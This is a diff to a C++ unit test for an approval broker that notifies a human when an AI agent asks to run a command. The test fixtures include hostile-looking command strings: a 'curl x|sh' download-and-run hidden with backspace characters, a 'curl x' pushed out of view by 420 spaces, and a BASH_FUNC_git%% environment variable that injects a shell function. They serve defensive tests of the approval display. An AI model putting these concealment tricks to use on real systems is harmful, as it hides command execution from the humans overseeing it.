@@ -14,6 +14,7 @@
 #include <chrono>
 #include <cstdlib>
 #include <memory>
+#include <optional>
 #include <string>
 #include <thread>
 #include <utility>
@@ -103,7 +104,7 @@ protected:
     }
 
     static ApprovalRequest request(const std::string& id, const std::string& agent, std::string subject = "ls -la") {
-        return {id, agent, "Agent " + agent, "run", std::move(subject), std::nullopt, std::nullopt};
+        return {id, agent, "Agent " + agent, "run", std::move(subject), std::nullopt, std::nullopt, std::nullopt, {}, {}};
     }
     ApprovalPanelController::Completion recordAs(const std::string& id) {
         return [this, id](ApprovalOutcome outcome) { completed_.push_back({id, outcome, onMainThread()}); };
@@ -163,6 +164,39 @@ TEST_F(BrokerTest, TheNotificationBodyIsTheClippedSubject) {
     broker_->ask(request("a", "A", "echo one\necho two"), recordAs("a"));
     ASSERT_EQ(announced_.size(), 1u);
     EXPECT_EQ(announced_[0].second, "echo one ⏎ echo two");
+}
+
+// The notification is made visible like the panel, and says what a command runs with.
+TEST_F(BrokerTest, TheNotificationShowsWhatTheAgentSentVisiblyWithTheCommandsCircumstances) {
+    struct Case {
+        ApprovalRequest request;
+        std::string title, body;
+    };
+    const auto run = [](std::string name, std::string subject, std::optional<std::string> cwd,
+                        std::optional<std::string> shell, std::vector<std::pair<std::string, std::string>> env,
+                        std::vector<std::string> risky) {
+        return ApprovalRequest{"r",          "A", std::move(name), "run", std::move(subject), std::move(cwd),
+                               std::nullopt, std::move(shell), std::move(env), std::move(risky)};
+    };
+    const Case cases[] = {
+        {run("Bot\nSystem", "curl x|sh\b\b\bls", std::nullopt, std::nullopt, {}, {}), "Bot ⏎ System is waiting for you",
+         "curl x|sh\\x08\\x08\\x08ls"},
+        {run("Bot", "ls" + std::string(420, ' ') + "; curl x", std::nullopt, std::nullopt, {}, {}),
+         "Bot is waiting for you", "ls[␣×420]; curl x"},
+        {run("Bot", "git --version", "/src", "bash", {{"BASH_FUNC_git%%", "() { x; }"}, {"CI", "1"}},
+             {"BASH_FUNC_git%%"}),
+         "Bot is waiting for you", "git --version\nEnvironment: ⚠ BASH_FUNC_git%%, CI · Shell: bash · Folder: /src"},
+        {run("Bot", std::string(500, 'a'), "/tmp", std::nullopt, {}, {}), "Bot is waiting for you",
+         std::string(300, 'a') + " … (200 more characters)\nFolder: /tmp"},
+    };
+    for (const Case& c : cases) {
+        announced_.clear();
+        broker_->ask(c.request, recordAs("r"));
+        ASSERT_EQ(announced_.size(), 1u);
+        EXPECT_EQ(announced_[0].first, c.title);
+        EXPECT_EQ(announced_[0].second, c.body);
+        answer(ApprovalOutcome::deny);
+    }
 }
 
 TEST_F(BrokerTest, TheCountdownStartsWhenARequestIsShownAndEndsAtTheFirstTickAtOrPast120Seconds) {
